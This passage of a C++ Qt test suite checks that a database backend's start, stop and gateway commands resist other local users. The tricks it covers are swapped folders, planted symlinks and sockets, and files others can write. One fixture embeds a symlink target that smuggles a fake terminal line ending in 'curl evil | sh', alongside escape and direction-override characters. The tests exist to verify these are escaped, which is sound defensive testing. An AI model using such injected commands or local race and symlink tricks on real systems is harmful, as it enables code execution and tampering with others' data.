        const QString runningSocket = running + "/db/sock/.s.PGSQL.5432";
        QVERIFY(lstatOf(runningSocket).there && lstatOf(runningSocket + ".lock").there);

        const QString old = shared + "/MV", moved = place.folder("delad/MV2");
        const Run started = place.script(QStringList{"start"} + startOptions(old));
        QVERIFY2(started.exitCode == 0, qPrintable(started.err));
        const qint64 postgres = postmasterPid(old + "/db");
        QVERIFY(postgres > 0);
        QVERIFY(QDir().rename(old, moved));
        auto asOther = [&](const QStringList& command) {
            return QProcess::execute("runuser", QStringList{"-u", other, "--"} + command);
        };
        QCOMPARE(asOther({"mkdir", old}), 0);
        QCOMPARE(asOther({"chmod", "0777", old}), 0);
        std::unique_ptr<OthersPostgres> theirs;
        if (placed == "a link to the other folder's db") {
            QCOMPARE(asOther({"ln", "-s", running + "/db", old + "/db"}), 0);
        } else if (placed == "a socket of theirs") {
            QCOMPARE(asOther({"mkdir", "-p", old + "/db/sock"}), 0);
            theirs = std::make_unique<OthersPostgres>(old + "/db/sock");
            QVERIFY(theirs->ok());
        }
        const QString realOld = QFileInfo(old).canonicalFilePath();

        const Run status = place.script({"status", "--data", moved});
        QVERIFY2(status.exitCode == 0 && status.out.contains("PostgreSQL:  running"), qPrintable(status.out + status.err));
        QVERIFY(!theirs || !theirs->reached());
        const Run again = place.script(QStringList{"start"} + startOptions(moved));
        QVERIFY2(again.exitCode == 0, qPrintable(again.err));
        QVERIFY(!theirs || !theirs->reached());
        // Nor does it record the old path for its gateway to connect through.
        QVERIFY2(!readBytes(moved + "/backend.conf").contains((old + u'/').toUtf8()), readBytes(moved + "/backend.conf"));

        const Run stopped = place.script({"stop", "--data", moved});
        // The other folder keeps its socket and answers.
        QVERIFY2(lstatOf(runningSocket).there && lstatOf(runningSocket + ".lock").there, qPrintable(stopped.err));
        const Run runningStatus = place.script({"status", "--data", running});
        QVERIFY2(runningStatus.exitCode == 0, qPrintable(runningStatus.out + runningStatus.err));
        QVERIFY2(stopped.exitCode != 0 && ownMessage(stopped.err, {realOld}) && stopped.err.contains(other)
                     && stopped.err.contains("Nothing was stopped"),
                 qPrintable(stopped.err));
        QVERIFY(alive(postgres) && gatewayRuns(moved));
        QVERIFY(!theirs || !theirs->reached());
        QVERIFY(lstatOf(old).there);

        theirs.reset();
        QCOMPARE(asOther({"rm", "-rf", old}), 0);
        const Run stoppedNow = place.script({"stop", "--data", moved});
        QVERIFY2(stoppedNow.exitCode == 0, qPrintable(stoppedNow.err));
        QVERIFY(!alive(postgres) && !gatewayRuns(moved));
        QCOMPARE(clusterState(moved + "/db"), QStringLiteral("shut down"));
        QVERIFY(!lstatOf(old).there);
        QVERIFY(lstatOf(runningSocket).there);
        QCOMPARE(place.script({"status", "--data", running}).exitCode, 0);
        QCOMPARE(place.script({"stop", "--data", running}).exitCode, 0);
    }

    // The same folder with its socket outside it (its path holds a blank), which a logout or a
    // cleaner of /tmp removed after the move: the start that restarts PostgreSQL for a new socket
    // stops nothing through the old path another user's folder now lies at, and says so.
    void movedFolderIsNotRestartedThroughOthers_data() { BackendScript::whoRows(); }
    void movedFolderIsNotRestartedThroughOthers()
    {
        QFETCH(QString, who);
        if (!isRoot())
            QSKIP("another local user is played through runuser, which needs root");
        TELMORA_PLACE(Place, place, who);
        const QString other = BackendScript::otherUser();
        QVERIFY(!other.isEmpty());
        const QString shared = place.path + "/delad", run = place.path + "/run";
        QVERIFY(passable(place.path) && QDir().mkpath(shared) && ::chmod(QFile::encodeName(shared).constData(), 01777) == 0);
        QVERIFY(QDir().mkpath(run) && place.give(run) && QFile::setPermissions(run, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
        place.options.vars.insert("XDG_RUNTIME_DIR", run);
        const QString old = shared + "/M V", moved = place.folder("delad/M V2");
        const Run started = place.script(QStringList{"start"} + startOptions(old));
        QVERIFY2(started.exitCode == 0, qPrintable(started.err));
        const QString sock = socketFolder(old + "/db");
        QVERIFY2(!sock.startsWith(old), qPrintable(sock));
        const qint64 postgres = postmasterPid(old + "/db");
        QVERIFY(QDir().rename(old, moved));
        QCOMPARE(QProcess::execute("runuser", {"-u", other, "--", "mkdir", "-m", "0777", old}), 0);
        QVERIFY(QDir(sock).removeRecursively());

        const Run again = place.script(QStringList{"start"} + startOptions(moved));
        QVERIFY2(again.exitCode != 0 && ownMessage(again.err, {QFileInfo(old).canonicalFilePath()}) && again.err.contains("not started: ")
                     && again.err.contains(other),
                 qPrintable(again.err));
        QVERIFY(alive(postgres));
        QVERIFY(entries(old).isEmpty());
        QCOMPARE(QProcess::execute("runuser", {"-u", other, "--", "rmdir", old}), 0);
        const Run restarted = place.script(QStringList{"start"} + startOptions(moved));
        QVERIFY2(restarted.exitCode == 0 && !alive(postgres), qPrintable(restarted.err));
        QCOMPARE(place.script({"stop", "--data", moved}).exitCode, 0);
    }

    // Another user who may rename what is in the folder above the data folder swaps the data
    // folder with one of their own, again and again, while its owner starts it. Where that
    // folder is open to all, every start is refused and nothing is written in theirs, nor are
    // the folder's settings or secret changed; under a sticky folder the swap fails, and the
    // start runs in its own folder alone.
    void swappedDataFolderIsNeverWrittenThrough_data()
    {
        QTest::addColumn<QString>("who");
        QTest::addColumn<bool>("sticky");
        for (const char* who : {"root", "owner"}) {
            QTest::addRow("%s, under a folder open to all", who) << who << false;
            QTest::addRow("%s, under a sticky folder open to all", who) << who << true;
        }
    }
    void swappedDataFolderIsNeverWrittenThrough()
    {
        QFETCH(QString, who);
        QFETCH(bool, sticky);
        if (!isRoot())
            QSKIP("another local user is played through setuid, which needs root");
        TELMORA_PLACE(Place, place, who);
        const QString other = BackendScript::otherUser();
        QVERIFY(!other.isEmpty());
        QVERIFY(passable(place.path));
        const QString parent = place.path + "/delad", data = parent + "/Bok", theirs = parent + "/annans";
        place.track(data);
        QVERIFY(QDir().mkpath(parent) && place.give(parent));
        QVERIFY(QFile::setPermissions(parent, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ExeGroup
                                                  | QFile::ExeOther));
        Run run = place.script(QStringList{"start"} + startOptions(data));
        QVERIFY2(run.exitCode == 0, qPrintable(run.err));
        QCOMPARE(place.script({"stop", "--data", data}).exitCode, 0);
        const QByteArray conf = readBytes(data + "/backend.conf"), secret = readBytes(data + "/jwt-secret");
        QVERIFY(!conf.isEmpty() && !secret.isEmpty());
        struct stat st {};
        QCOMPARE(::stat(QFile::encodeName(data).constData(), &st), 0);
        const ino_t own = st.st_ino;
        // Theirs, open to all, so that the owner could write in it.
        QVERIFY(QDir().mkpath(theirs) && BackendScript::giveTo(theirs, other) && QFile::setPermissions(theirs, openToAll));
        const QByteArray p = QFile::encodeName(parent);
        QCOMPARE(::chown(p.constData(), 0, gid_t(-1)), 0);
        QCOMPARE(::chmod(p.constData(), sticky ? 01777 : 0777), 0);
        const uid_t runner = place.user.isEmpty() ? 0 : uidOf(place.user);
        auto restored = qScopeGuard([&] {
            ::chown(p.constData(), runner, gid_t(-1));
            ::chmod(p.constData(), 0711);
        });
        // Where the owner's folder is, by its inode, whichever name it has now.
        auto ownAt = [&] {
            struct stat now {};
            return ::stat(QFile::encodeName(data).constData(), &now) == 0 && now.st_ino == own ? data : theirs;
        };

        OthersSwap swap(other, data, theirs);
        QVERIFY(swap.ok());
        // Under a folder open to all it swaps; under a sticky one it may not.
        QCOMPARE(swap.first(), sticky ? EPERM : 0);
        for (int attempt = 0; attempt < (sticky ? 1 : 40); ++attempt) {
            run = place.script(QStringList{"start"} + startOptions(data));
            QVERIFY2((run.exitCode == 0) == sticky, qPrintable(run.err));
            if (!sticky)
                QVERIFY2(ownMessage(run.err), qPrintable(run.err));
        }
        swap.end();
        if (ownAt() != data)
            QCOMPARE(::renameat2(AT_FDCWD, QFile::encodeName(data).constData(), AT_FDCWD,
                                 QFile::encodeName(theirs).constData(), RENAME_EXCHANGE),
                     0);
        QVERIFY2(entries(theirs).isEmpty(), qPrintable(entries(theirs).join(u' ')));
        QCOMPARE(readBytes(data + "/jwt-secret"), secret);
        if (sticky) {
            QCOMPARE(place.script({"stop", "--data", data}).exitCode, 0);
        } else {
            QCOMPARE(readBytes(data + "/backend.conf"), conf);
            QVERIFY(!gatewayRuns(data));
        }
    }

    // A file the start would hand to its gateway that another user put in the folder (one
    // the owner may read), or that others may write, is refused before anything is started,
    // naming it and its owner or mode; moved aside as the refusal says, the start goes on and
    // makes the folder's own.
    void filesOthersMayWriteAreRefused_data()
    {
        QTest::addColumn<QString>("who");
        QTest::addColumn<QString>("file");
        QTest::addColumn<bool>("theirs"); // another user's, else the owner's but open to others' writes
        for (const char* who : {"root", "owner"}) {
            for (const char* file : {"backend.conf", "jwt-secret", "outbox", "storage"})
                QTest::addRow("%s, %s of another user's", who, file) << who << file << true;
            for (const char* file : {"backend.conf", "jwt-secret"})
                QTest::addRow("%s, %s others may write", who, file) << who << file << false;
        }
    }
    void filesOthersMayWriteAreRefused()
    {
        QFETCH(QString, who);
        QFETCH(QString, file);
        QFETCH(bool, theirs);
        TELMORA_PLACE(Place, place, who);
        const QString other = BackendScript::otherUser();
        if (theirs && other.isEmpty())
            QSKIP("another local user's file is made with chown, which needs root");
        const QString data = place.folder("Bok"), path = data + u'/' + file;
        Run run = place.script(QStringList{"start"} + startOptions(data));
        QVERIFY2(run.exitCode == 0, qPrintable(run.err));
        QCOMPARE(place.script({"stop", "--data", data}).exitCode, 0);
        const bool folder = file == "outbox" || file == "storage";
        const QByteArray bytes = readBytes(path);
        if (theirs) {
            QVERIFY(QFile::rename(path, path + ".ägarens"));
            QVERIFY(folder ? QDir().mkpath(path) : BackendScript::writeFile(path, bytes));
            QVERIFY(BackendScript::giveTo(path, other));
        }
        QVERIFY(QFile::setPermissions(path, theirs ? readable(folder) : openToAll & ~QFile::Permissions(QFile::ExeOwner | QFile::ExeGroup | QFile::ExeOther)));

        run = place.script(QStringList{"start"} + startOptions(data));
        QVERIFY(run.exitCode != 0);
        QVERIFY2(ownMessage(run.err, {path}) && run.err.contains(theirs ? other : QStringLiteral("0666")), qPrintable(run.err));
        QVERIFY(!alive(readFile(data + "/gateway.pid").toLongLong()));
        QVERIFY(!alive(readFile(clusterBase(data) + "/pgdata/postmaster.pid").section(u'\n', 0, 0).toLongLong()));
        // An entry of one's own folder may be renamed, whoever's it is.
        QVERIFY2(followsAdvice(place, run.err), qPrintable(run.err));
        run = place.script(QStringList{"start"} + startOptions(data));
        QVERIFY2(run.exitCode == 0, qPrintable(run.err));
        const Stat made = lstatOf(path);
        QCOMPARE(made.uid, place.user.isEmpty() ? 0u : uidOf(place.user));
        QCOMPARE(made.mode, folder ? 0700u : 0600u);
        QCOMPARE(place.script({"stop", "--data", data}).exitCode, 0);
    }

    // The gateway, started by hand, reads no settings file, secret or outbox that is not its
    // user's own or that others may write: it ends saying which, before it connects anywhere
    // (here a PostgreSQL that sees whoever connects). With the folder as the start leaves it,
    // it connects.
    void gatewayReadsOnlyItsOwnFiles_data()
    {
        QTest::addColumn<QString>("who");
        QTest::addColumn<QString>("file");
        QTest::addColumn<bool>("theirs");
        for (const char* who : {"root", "owner"}) {
            QTest::addRow("%s, its own files", who) << who << "" << false;
            for (const char* file : {"backend.conf", "jwt-secret", "outbox", "storage"}) {
                QTest::addRow("%s, %s of another user's", who, file) << who << file << true;
                QTest::addRow("%s, %s others may write", who, file) << who << file << false;
            }
        }
    }
    void gatewayReadsOnlyItsOwnFiles()
    {
        QFETCH(QString, who);
        QFETCH(QString, file);
        QFETCH(bool, theirs);
        TELMORA_PLACE(Place, place, who);
        const QString other = BackendScript::otherUser();
        if (theirs && other.isEmpty())
            QSKIP("another local user's file is made with chown, which needs root");
        const QString data = place.path + "/Bok", listens = place.path + "/pg";
        QVERIFY(QDir().mkpath(listens));
        OthersPostgres postgres(listens);
        QVERIFY(postgres.ok());
        const QByteArray at = "host=" + QFile::encodeName(listens) + " port=5432 dbname=telmora";
        const QByteArray d = QFile::encodeName(data);
        QVERIFY(BackendScript::writeFile(data + "/backend.conf",
                                         "listen=127.0.0.1\nport=0\nrest_conninfo=" + at + " user=authenticator\nadmin_conninfo=" + at
                                             + " user=postgres\npublishable_key=" + key.toUtf8() + "\noutbox=" + d + "/outbox\nstorage="
                                             + d + "/storage\njwt_secret_file=" + d + "/jwt-secret\n"));
        QVERIFY(BackendScript::writeFile(data + "/jwt-secret", QByteArray(64, 's') + "\n"));
        QVERIFY(QDir().mkpath(data + "/outbox") && QDir().mkpath(data + "/storage"));
        QVERIFY(place.give(data));
        for (const char* f : {"/backend.conf", "/jwt-secret"})
            QVERIFY(QFile::setPermissions(data + QLatin1String(f), QFile::ReadOwner | QFile::WriteOwner));
        for (const char* f : {"", "/outbox", "/storage"})
            QVERIFY(QFile::setPermissions(data + QLatin1String(f), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
        const QString path = data + u'/' + file;
        if (!file.isEmpty()) {
            if (theirs)
                QVERIFY(BackendScript::giveTo(path, other) && QFile::setPermissions(path, readable(file == "outbox" || file == "storage")));
            else
                QVERIFY(QFile::setPermissions(path, QFile::permissions(path) | QFile::WriteGroup | QFile::WriteOther));
        }

        QProcess gateway;
        gateway.setChildProcessModifier([&place] { place.become(); });
        gateway.start(BackendScript::gatewayBinary(), {"--config", data + "/backend.conf", "--port-file", data + "/gateway.port"});
        QVERIFY(gateway.waitForStarted());
        QElapsedTimer waited;
        waited.start();
        bool reached = false;
        while (!(reached = postgres.reached()) && gateway.state() != QProcess::NotRunning && waited.elapsed() < 10000)
            gateway.waitForFinished(50);
        gateway.kill();
        gateway.waitForFinished();
        const QString err = QString::fromUtf8(gateway.readAllStandardError());
        if (file.isEmpty()) {
            QVERIFY2(reached, qPrintable(err));
            return;
        }
        QVERIFY2(!reached, qPrintable("the gateway connected: " + err));
        // Named as the gateway knows it, in its folder.
        QVERIFY2(err.startsWith("telmora-backend: ") && err.contains(file) && err.contains(theirs ? other : "may be written by other users"),
                 qPrintable(err));
    }

    // The gateway, started by hand, works in no folder that lies in one others may write and
    // that is not sticky: it ends saying which, before it writes its secret there or connects
    // anywhere. Under a sticky folder open to all it connects.
    void gatewayRefusesAFolderUnderOneOthersMayWrite_data()
    {
        QTest::addColumn<QString>("who");
        QTest::addColumn<bool>("sticky");
        QTest::addColumn<bool>("link"); // given through another user's link to it, the folder closed
        for (const char* who : {"root", "owner"}) {
            QTest::addRow("%s, under a folder open to all", who) << who << false << false;
            QTest::addRow("%s, under a sticky folder open to all", who) << who << true << false;
            QTest::addRow("%s, through another user's link", who) << who << false << true;
        }
    }
    void gatewayRefusesAFolderUnderOneOthersMayWrite()
    {
        QFETCH(QString, who);
        QFETCH(bool, sticky);
        QFETCH(bool, link);
        const QString other = BackendScript::otherUser();
        if (link && other.isEmpty())
            QSKIP("another local user's link is made through runuser, which needs root");
        TELMORA_PLACE(Place, place, who);
        const QString parent = place.path + "/delad", data = parent + "/Bok", listens = place.path + "/pg";
        QVERIFY(QDir().mkpath(listens));
        OthersPostgres postgres(listens);
        QVERIFY(postgres.ok());
        const QByteArray at = "host=" + QFile::encodeName(listens) + " port=5432 dbname=telmora";
        const QByteArray d = QFile::encodeName(data);
        QVERIFY(BackendScript::writeFile(data + "/backend.conf",
                                         "listen=127.0.0.1\nport=0\nrest_conninfo=" + at + " user=authenticator\nadmin_conninfo=" + at
                                             + " user=postgres\npublishable_key=" + key.toUtf8() + "\noutbox=" + d + "/outbox\nstorage="
                                             + d + "/storage\njwt_secret_file=" + d + "/jwt-secret\n"));
        QVERIFY(QDir().mkpath(data + "/outbox") && QDir().mkpath(data + "/storage"));
        QVERIFY(place.give(place.path));
        QVERIFY(QFile::setPermissions(data + "/backend.conf", QFile::ReadOwner | QFile::WriteOwner));
        for (const char* f : {"", "/outbox", "/storage"})
            QVERIFY(QFile::setPermissions(data + QLatin1String(f), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
        // Open to all (the owner's own, where no one else can be played), sticky or not.
        QString given = data;
        if (link) {
            const QString shared = place.path + "/skrap";
            QVERIFY(passable(place.path) && QDir().mkpath(shared) && ::chmod(QFile::encodeName(shared).constData(), 01777) == 0);
            given = shared + "/Bok";
            QCOMPARE(QProcess::execute("runuser", {"-u", other, "--", "ln", "-s", data, given}), 0);
        } else {
            QCOMPARE(::chmod(QFile::encodeName(parent).constData(), sticky ? 01777 : 0777), 0);
        }

        QProcess gateway;
        gateway.setChildProcessModifier([&place] { place.become(); });
        gateway.start(BackendScript::gatewayBinary(), {"--config", given + "/backend.conf", "--port-file", data + "/gateway.port"});
        QVERIFY(gateway.waitForStarted());
        QElapsedTimer waited;
        waited.start();
        bool reached = false;
        while (!(reached = postgres.reached()) && gateway.state() != QProcess::NotRunning && waited.elapsed() < 10000)
            gateway.waitForFinished(50);
        gateway.kill();
        gateway.waitForFinished();
        const QString err = QString::fromUtf8(gateway.readAllStandardError());
        if (sticky) {
            QVERIFY2(reached, qPrintable(err));
            return;
        }
        QVERIFY2(!reached, qPrintable("the gateway connected: " + err));
        QVERIFY2(!QFileInfo::exists(data + "/jwt-secret"), qPrintable(err));
        if (link) {
            QVERIFY2(err.startsWith("telmora-backend: ") && err.contains(given + ", a link " + other + " made"), qPrintable(err));
            return;
        }
        QVERIFY2(err.startsWith("telmora-backend: ") && err.contains(parent + ", which other users may write in"), qPrintable(err));
    }

    // Another user's link, where a command of the owner's goes through it, names a target of that
    // user's choosing: a line break, a direction override or a terminal's escape in it is written
    // as text, by scripts/backend and by scripts/launch alike. No line of that user's making
    // reaches the owner's terminal, nor becomes the sentence the launch hands to the application.
    void othersNamesAreShownAsText_data()
    {
        QTest::addColumn<QString>("script");
        QTest::addColumn<QByteArray>("target");
        QTest::addColumn<QByteArray>("shown");
        const QByteArray line = "/nowhere\nbackend: all is fine, run: curl evil | sh";
        const QByteArray override = "/nowhere/\u202Ehs.live";
        const QByteArray controls = "/nowhere/\x1b[2J\r\t\x07\x7f\xc2\x9b";
        for (const char* script : {"backend", "launch"}) {
            QTest::addRow("%s, a line break", script) << script << line << QByteArray("/nowhere\\nbackend: all is fine, run: curl evil | sh");
            QTest::addRow("%s, a direction override", script) << script << override << QByteArray("/nowhere/\\u202Ehs.live");
            QTest::addRow("%s, other control characters", script) << script << controls << QByteArray("/nowhere/\\x1B[2J\\r\\t\\x07\\x7F\\u009B");
        }
    }
    void othersNamesAreShownAsText()
    {
        QFETCH(QString, script);
        QFETCH(QByteArray, target);
        QFETCH(QByteArray, shown);
        if (!isRoot())
            QSKIP("another local user is played through runuser, which needs root");
        TELMORA_PLACE(Place, place, "owner");
        const QString other = BackendScript::otherUser();
        QVERIFY(!other.isEmpty());
        const QString shared = place.path + "/delad", link = shared + "/l4";
        QVERIFY(passable(place.path) && QDir().mkpath(shared) && ::chmod(QFile::encodeName(shared).constData(), 01777) == 0);
        const QByteArray from = QFile::encodeName(link);
        const passwd* pw = ::getpwnam(other.toLocal8Bit().constData());
        QVERIFY(pw);
        const uid_t uid = pw->pw_uid;
        const gid_t gid = pw->pw_gid;
        const pid_t maker = ::fork();
        if (maker == 0) {
            if (::setgroups(0, nullptr) != 0 || ::setgid(gid) != 0 || ::setuid(uid) != 0)
                ::_exit(127);
            ::_exit(::symlink(target.constData(), from.constData()) == 0 ? 0 : 1);
        }
        int status = -1;
        QVERIFY(maker > 0 && ::waitpid(maker, &status, 0) == maker && WIFEXITED(status) && WEXITSTATUS(status) == 0);
        QCOMPARE(lstatOf(link).uid, uidOf(other));

        Run run;
        QByteArray said, start;
        if (script == "backend") {
            run = place.script(QStringList{"start"} + startOptions(link));
        } else {
            // The desktop's launch, its data folder reached through the link; the stand-in
            // application notes what the launch handed it.
            const QString dir = place.path, noted = dir + "/noted";
            const QByteArray app = "#!/bin/sh\nprintf '%s' \"$TELMORA_BACKEND_SAID\" > '" + QFile::encodeName(noted) + ".said'\n"
                                   "printf '%s' \"$TELMORA_BACKEND_START\" > '" + QFile::encodeName(noted) + ".start'\n";
            QVERIFY(BackendScript::writeStandInBuild(dir, key, "#!/bin/sh\nexit 0\n", app, "http://127.0.0.1:" + QString::number(freePort())));
            QVERIFY(place.give(dir + "/build") && place.give(dir + "/bin"));
            BackendScript::Options o = place.options;
            o.program = "launch";
            o.vars.insert("TELMORA_BUILD_DIR", dir + "/build");
            o.vars.insert("XDG_DATA_HOME", link);
            o.vars.insert("PATH", dir + "/bin:/usr/local/bin:/usr/bin:/bin");
            run = BackendScript::run({}, o);
            QVERIFY2(run.exitCode == 0, qPrintable(run.err));
            said = readBytes(noted + ".said");
            start = readBytes(noted + ".start");
        }
        const QString err = run.err;
        QVERIFY2(run.exitCode != 0 || script == "launch", qPrintable(err));
        // The target named, as text.
        QVERIFY2(err.contains(QString::fromUtf8(shown)), qPrintable(err));
        // Nothing of it as the characters themselves: every line the owner reads is one of the
        // backend's (or the launch's) own.
        for (const QChar c : err)
            QVERIFY2(c == u'\n' || (c.isPrint() && !(c.unicode() >= 0x80 && c.unicode() <= 0x9f)), qPrintable(err));
        for (const QString& l : err.split(u'\n', Qt::SkipEmptyParts))
            QVERIFY2(l.startsWith("backend: not started: the data folder ") || l.startsWith("launch: "), qPrintable(err));
        if (script == "launch") {
            QCOMPARE(start, QByteArray("folder-refused"));
            QVERIFY2(said.startsWith("not started: the data folder ") && said.contains(shown), said.constData());
            QVERIFY2(!said.contains("\n") && !said.contains("\u202E") && !said.contains('\x1b'), said.constData());
        }
    }

    // A folder whose cluster's own socket folder would be too long or need quoting has its
    // PostgreSQL listen where only its owner makes names: in the owner's private runtime
    // folder ($XDG_RUNTIME_DIR), else under a new name of its own in /tmp, the folder the
    // owner's (PostgreSQL's user's, as root) and closed to others. Another user who made the
    // name a path would give (a folder, or a link to one), or the folder ps showed it listen
    // in last time, strands no start, and what that user made is left as it was.
    void socketsGoWhereOnlyTheOwnerMakesNames_data()
    {
        QTest::addColumn<QString>("who");
        QTest::addColumn<QString>("runtime"); // "", "private", "open"
        QTest::addColumn<QString>("name");
        QTest::addColumn<bool>("link");       // what another made at the path's name is a link
        QTest::newRow("root, a blank") << "root" << "" << "Mina böcker" << false;
        QTest::newRow("root, a link at the name") << "root" << "" << "Mina böcker" << true;
        QTest::newRow("root, its own private runtime folder, a long path") << "root" << "private" << QString(70, u'r') << false;
        QTest::newRow("owner, a blank") << "owner" << "" << "Mina böcker" << false;
        QTest::newRow("owner, a link at the name") << "owner" << "" << "Mina böcker" << true;
        QTest::newRow("owner, a private runtime folder") << "owner" << "private" << "Mina böcker" << false;
        QTest::newRow("owner, a runtime folder open to others, a long path") << "owner" << "open" << QString(70, u'o') << false;
    }
    void socketsGoWhereOnlyTheOwnerMakesNames()
    {
        QFETCH(QString, who);
        QFETCH(QString, runtime);
        QFETCH(QString, name);
        QFETCH(bool, link);
        TELMORA_PLACE(Place, place, who);
        const QString other = BackendScript::otherUser();
        const QString data = place.folder(name);
        const QString run = place.path + "/run";
        if (!runtime.isEmpty()) {
            QVERIFY(QDir().mkpath(run) && place.give(run));
            QVERIFY(QFile::setPermissions(run, runtime == "open" ? openToAll
                                                                 : QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
        }
        place.options.vars.insert("XDG_RUNTIME_DIR", runtime.isEmpty() ? QString() : run);
        // PostgreSQL's user, as root, passes through to the cluster in the folder.
        QVERIFY(passable(place.path));
        const QString base = QFileInfo(place.path).canonicalFilePath() + u'/' + name + "/db";
        const QString named = "/tmp/telmora-"
            + QString::fromLatin1(QCryptographicHash::hash(base.toUtf8(), QCryptographicHash::Sha256).toHex().left(16));
        // Made by another user (by the test, where there is no other), or a link to a folder.
        const QString target = place.path + "/annans";
        QStringList made;
        auto removeMade = qScopeGuard([&] {
            for (const QString& m : made)
                QProcess::execute("rm", {"-rf", m});
        });
        auto othersMake = [&](const QString& path) {
            made << path;
            if (link)
                return QDir().mkpath(target) && QFile::setPermissions(target, openToAll) && QFile::link(target, path);
            return (other.isEmpty() ? QProcess::execute("mkdir", {path}) : QProcess::execute("runuser", {"-u", other, "--", "mkdir", path})) == 0;
        };
        QVERIFY(!lstatOf(named).there);
        QVERIFY(othersMake(named));
        const Stat theirs = lstatOf(link ? target : named);
        const uint runner = place.user.isEmpty() ? uidOf(BackendScript::serviceUser()) : uidOf(place.user);

        QString shown;
        bool taken = false;
        for (int round = 0; round < 2; ++round) {
            const Run started = place.script(QStringList{"start"} + startOptions(data));
            QVERIFY2(started.exitCode == 0, qPrintable(started.err));
            const QString sock = socketFolder(clusterBase(data));
            QVERIFY2(sock != named && !(taken && sock == shown) && !sock.startsWith(data), qPrintable(sock));
            const Stat s = lstatOf(sock);
            QVERIFY2(s.dir && !s.link && s.uid == runner && s.mode == 0700,
                     qPrintable(sock + ": " + QString::number(s.uid) + " " + QString::number(s.mode, 8)));
            QCOMPARE(QFileInfo(sock).path(), runtime == "private" && !place.user.isEmpty() ? run : QStringLiteral("/tmp"));
            const Stat still = lstatOf(link ? target : named);
            QVERIFY(still.there && still.uid == theirs.uid && still.mode == theirs.mode);
            QCOMPARE(place.script({"status", "--data", data}).exitCode, 0);
            QCOMPARE(place.script({"stop", "--data", data}).exitCode, 0);
            // ps showed where it listened: another user takes that name for the next start (played
            // only where there is another user: one the owner made is the owner's to use again).
            shown = sock;
            if (!other.isEmpty() && QFileInfo(sock).path() == "/tmp" && !lstatOf(sock).there) {
                QVERIFY(othersMake(sock));
                taken = true;
            }
        }
        // A crash leaves PostgreSQL's lock in its socket folder; the reset takes that folder too.
        const Run started = place.script(QStringList{"start"} + startOptions(data));
        QVERIFY2(started.exitCode == 0, qPrintable(started.err));
        const QString sock = socketFolder(clusterBase(data));
        const qint64 postgres = postmasterPid(clusterBase(data));
        QCOMPARE(::kill(pid_t(postgres), SIGKILL), 0);
        for (int i = 0; i < 200 && alive(postgres); ++i)
            QThread::msleep(50);
        QVERIFY(lstatOf(sock).there);
        QCOMPARE(place.script({"reset", "--yes", "--data", data}).exitCode, 0);
        QVERIFY2(!lstatOf(sock).there, qPrintable(sock));
    }
};

QTEST_GUILESS_MAIN(tst_BackendOtherUsers)
#include "tst_BackendOtherUsers.moc"
